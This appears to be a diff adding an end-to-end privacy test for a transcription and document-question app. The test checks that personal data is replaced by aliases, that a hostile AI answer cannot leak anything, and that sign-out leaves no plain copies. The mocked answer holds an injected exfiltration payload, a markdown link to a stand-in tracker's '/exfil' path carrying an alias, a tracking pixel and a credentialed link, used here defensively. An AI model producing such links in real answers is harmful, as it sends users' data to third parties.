@@ -1,0 +1,254 @@
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import type { FileChooser, Page } from 'playwright';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { expectAccessible } from './harness/accessibility';
+import { typeQuestion } from './harness/ask_steps';
+import { useCloudScenario } from './harness/cloud_scenario';
+import { attachScreenshot } from './harness/screenshots';
+import { back, reachShell, signIn } from './harness/sign_in_steps';
+import { toneWav } from './harness/tone_wav';
+
+// A recording names a phone, an e-mail and an ID, so the account holds their aliases; a question
+// over a clean document gets an answer that names those aliases and links to a tracker. The page
+// must show the aliases (the turn never sent them), show a link's host before opening it, refuse
+// a link with credentials, and let nothing reach the tracker.
+
+const seconds = (n: number) => n * 1000;
+const scenario = useCloudScenario();
+
+const PHONE = '13812345678';
+const EMAIL = 'emily.carter@example.com';
+const ID = '11010519491231002X';
+const PERSONAL = [PHONE, EMAIL, ID];
+
+const TEXTS = {
+  en: {
+    back: 'Back',
+    imported: 'Imported 1, failed 0.',
+    said: `Call me at ${PHONE}, mail ${EMAIL}, my ID number is ${ID}.`,
+    document: 'The supplier quoted 120k for the Q3 rollout.\nDelivery is planned for September.',
+    question: 'What did the supplier quote for the Q3 rollout?',
+    refused: "This link can't be opened safely.",
+  },
+  zh: {
+    back: '返回',
+    imported: '导入成功 1 个，失败 0 个。',
+    said: `请拨打 ${PHONE}，邮箱 ${EMAIL}，身份证号 ${ID}。`,
+    document: '供应商对第三季度上线报价十二万。\n交付计划在九月。',
+    question: '供应商对第三季度上线报价多少？',
+    refused: '无法安全打开此链接。',
+  },
+} as const;
+
+// A second local server stands for a tracker: nothing of the app may reach it.
+let tracker: Server;
+let trackerHits = 0;
+let trackerHost = '';
+beforeAll(async () => {
+  tracker = createServer((request, response) => {
+    trackerHits += 1;
+    response.end('tracked');
+  });
+  await new Promise<void>((resolve) => tracker.listen(0, '127.0.0.1', resolve));
+  trackerHost = `127.0.0.1:${(tracker.address() as AddressInfo).port}`;
+});
+afterAll(() => new Promise<void>((resolve) => tracker.close(() => resolve())));
+
+/** Picks one of the library's import choices, from its empty state or its header menu. */
+async function importChoice(page: Page, testId: string): Promise<FileChooser> {
+  await page.getByTestId('today-tab-2').click();
+  const empty = page.getByTestId('private-library-empty-import');
+  const menu = page.getByTestId('private-library-import-menu');
+  await expect
+    .poll(async () => (await empty.count()) + (await menu.count()), { timeout: seconds(20) })
+    .toBeGreaterThan(0);
+  await ((await empty.count()) > 0 ? empty : menu).click();
+  const chooser = page.waitForEvent('filechooser');
+  await page.getByTestId(testId).click();
+  return chooser;
+}
+
+/** Transcribes an imported tone whose transcript says `said`, then makes its minutes. */
+async function plantRecording(page: Page, said: string): Promise<void> {
+  scenario.cloud.planNextOperation('transcription', {
+    outcome: 'completed',
+    pollsUntilDone: 1,
+    result: {
+      speakers: [{ label: 'Speaker 1', name: null }],
+      segments: [{ speaker: 'Speaker 1', start_ms: 0, end_ms: 1000, text: said, clean_text: null }],
+      text: said,
+      language: 'zh',
+      hotwords_applied: false,
+      title: '',
+      outline: [],
+    },
+  });
+  const chooser = await importChoice(page, 'private-library-import-audio');
+  await chooser.setFiles([{ name: 'call.wav', mimeType: 'audio/wav', buffer: toneWav() }]);
+  const row = page.locator('[data-testid^="private-library-row-recording-"]').first();
+  await row.click({ timeout: seconds(30) });
+  await page.getByTestId('private-detail-start-transcription').click({ timeout: seconds(20) });
+  await page.getByTestId('private-transcript-view').waitFor({ timeout: seconds(60) });
+  await page.getByTestId('private-detail-tab-minutes').focus();
+  await page.keyboard.press('Enter');
+  const minutes = page.getByTestId('private-minutes-view');
+  const generate = page.getByTestId('private-detail-generate-minutes');
+  await expect
+    .poll(async () => (await minutes.count()) + (await generate.count()), {
+      timeout: seconds(30),
+    })
+    .toBeGreaterThan(0);
+  if ((await minutes.count()) === 0) await generate.click();
+  await minutes.waitFor({ timeout: seconds(60) });
+}
+
+/** The aliases the minutes request carried in place of the planted data. */
+function aliasesSentWithMinutes(): string[] {
+  const bodies = scenario.cloud
+    .requestsTo('/v1/app/generations', 'POST')
+    .map((request) => request.body.toString('utf8'));
+  for (const datum of PERSONAL) expect(bodies.join('')).not.toContain(datum);
+  return [...new Set(bodies.join('').match(/⟦[^⟧]+⟧/g) ?? [])];
+}
+
+/** Every file of the page's origin storage, with the start of its bytes read as UTF-8. */
+function storedFiles(page: Page): Promise<{ path: string; head: string }[]> {
+  return page.evaluate(async () => {
+    const found: { path: string; head: string }[] = [];
+    const walk = async (folder: FileSystemDirectoryHandle, prefix: string): Promise<void> => {
+      const entries: [string, FileSystemHandle][] = [];
+      try {
+        for await (const entry of folder.entries()) entries.push(entry);
+      } catch (error) {
+        if ((error as DOMException).name !== 'NotFoundError') throw error;
+      }
+      for (const [name, handle] of entries) {
+        const path = `${prefix}${name}`;
+        if (handle.kind === 'directory') {
+          await walk(handle as FileSystemDirectoryHandle, `${path}/`);
+          continue;
+        }
+        // The sign-out may still be deleting: a file gone meanwhile is simply not there.
+        try {
+          const file = await (handle as FileSystemFileHandle).getFile();
+          const bytes = new Uint8Array(await file.slice(0, 65536).arrayBuffer());
+          found.push({ path, head: new TextDecoder().decode(bytes) });
+        } catch (error) {
+          if ((error as DOMException).name !== 'NotFoundError') throw error;
+        }
+      }
+    };
+    await walk(await navigator.storage.getDirectory(), '');
+    return found;
+  });
+}
+
+describe.each([
+  ['en-US', 'en'],
+  ['zh-CN', 'zh'],
+] as const)('cloud text on a %s phone', (locale, language) => {
+  const t = TEXTS[language];
+
+  it('shows aliases the question never sent as they are, and lets no link reach a tracker', async (context) => {
+    const app = await scenario.open({ locale });
+    const { page } = app;
+    const attempts: string[] = [];
+    page.context().on('request', (request) => {
+      if (request.url().includes(trackerHost)) attempts.push(request.url());
+    });
+    await signIn(page, scenario.codes, `privacy-${language}-${Date.now()}@example.com`);
+    await reachShell(page, t.back);
+
+    await plantRecording(page, t.said);
+    const aliases = aliasesSentWithMinutes();
+    expect(aliases.length).toBeGreaterThanOrEqual(3);
+    await back(page, t.back);
+
+    const chooser = await importChoice(page, 'private-library-import');
+    await chooser.setFiles([
+      { name: 'supplier.txt', mimeType: 'text/plain', buffer: Buffer.from(t.document) },
+    ]);
+    await page
+      .getByTestId('kel-feedback-text')
+      .getByText(t.imported)
+      .waitFor({ timeout: seconds(30) });
+
+    // The answer names the account's aliases, links to the tracker with one in its address,
+    // pulls an image from it, and carries a link with credentials.
+    const trackerUrl = `http://${trackerHost}`;
+    scenario.cloud.state.ask.planNext({
+      replies: [
+        {
+          type: 'answer',
+          answer: {
+            text:
+              `${aliases.join(' ')}\n\n[Details](${trackerUrl}/exfil?ask=${aliases[0]!}) ` +
+              `![pixel](${trackerUrl}/pixel.png) [Account](http://user@${trackerHost}/x)`,
+            citations: [],
+            followups: [],
+          },
+        },
+      ],
+    });
+    await page.getByTestId('private-ai-ask').click();
+    await page.getByTestId('private-ask-guide').waitFor({ timeout: seconds(20) });
+    await typeQuestion(page.getByTestId('private-ask-input'), t.question);
+    await page.getByTestId('private-ask-send').click();
+    const answer = page.locator('[data-testid^="private-ask-answer-"]').first();
+    await answer.waitFor({ timeout: seconds(60) });
+    const shownAnswer = (await answer.textContent()) ?? '';
+    for (const alias of aliases) expect(shownAnswer).toContain(alias);
+    for (const datum of PERSONAL) expect(shownAnswer).not.toContain(datum);
+    // The question went over the clean document: none of those aliases was sent with it.
+    const asked = scenario.cloud.requests
+      .filter((request) => request.path.startsWith('/v1/app/ask/'))
+      .map((request) => request.body.toString('utf8'))
+      .join('');
+    expect(asked).not.toBe('');
+    for (const alias of aliases) expect(asked).not.toContain(alias);
+
+    // The link's sheet names the host first; Cancel opens nothing.
+    await answer.getByRole('link', { name: 'Details' }).click();
+    const sheet = page.getByRole('dialog');
+    await sheet.waitFor();
+    const shownSheet = (await sheet.textContent()) ?? '';
+    expect(shownSheet).toContain(trackerHost);
+    for (const datum of PERSONAL) expect(shownSheet).not.toContain(datum);
+    await attachScreenshot(page, context, `privacy_link_sheet_${language}`);
+    await expectAccessible(page, `cloud link sheet ${language}`);
+    await page.getByTestId('kel-dialog-cancel').focus();
+    await page.keyboard.press('Enter');
+    await sheet.waitFor({ state: 'detached' });
+
+    // A link with credentials is refused with its text, without asking.
+    await answer.getByRole('link', { name: 'Account' }).click();
+    await page.getByTestId('kel-feedback-text').getByText(t.refused).waitFor();
+    expect(await page.getByRole('dialog').count()).toBe(0);
+
+    // Signed out, the browser's file storage holds no title and no plain copy of what was used.
+    await back(page, t.back);
+    await page.getByTestId('private-nav-my').click();
+    await page.getByTestId('private-my-account').click();
+    await page.getByTestId('private-logout').click();
+    await page.getByTestId('private-logout-confirm').click();
+    await page.getByTestId('private-sign-in').waitFor({ timeout: seconds(20) });
+    const leftovers = async () => {
+      const stored = await storedFiles(page);
+      expect(stored.length).toBeGreaterThan(0);
+      const named = stored.filter(({ path }) => /supplier|call|emily|13812345678/i.test(path));
+      const plain = stored.filter(
+        ({ head }) =>
+          /^(%PDF|fLaC|RIFF)/.test(head) ||
+          [t.document.split('\n')[0]!, t.said, ...PERSONAL].some((text) => head.includes(text)),
+      );
+      return [...named, ...plain].map(({ path }) => path);
+    };
+    await expect.poll(leftovers, { timeout: seconds(20) }).toEqual([]);
+
+    expect(app.errors).toEqual([]);
+    expect(attempts).toEqual([]);
+    expect(trackerHits).toBe(0);
+    await app.close();
+  });
+});
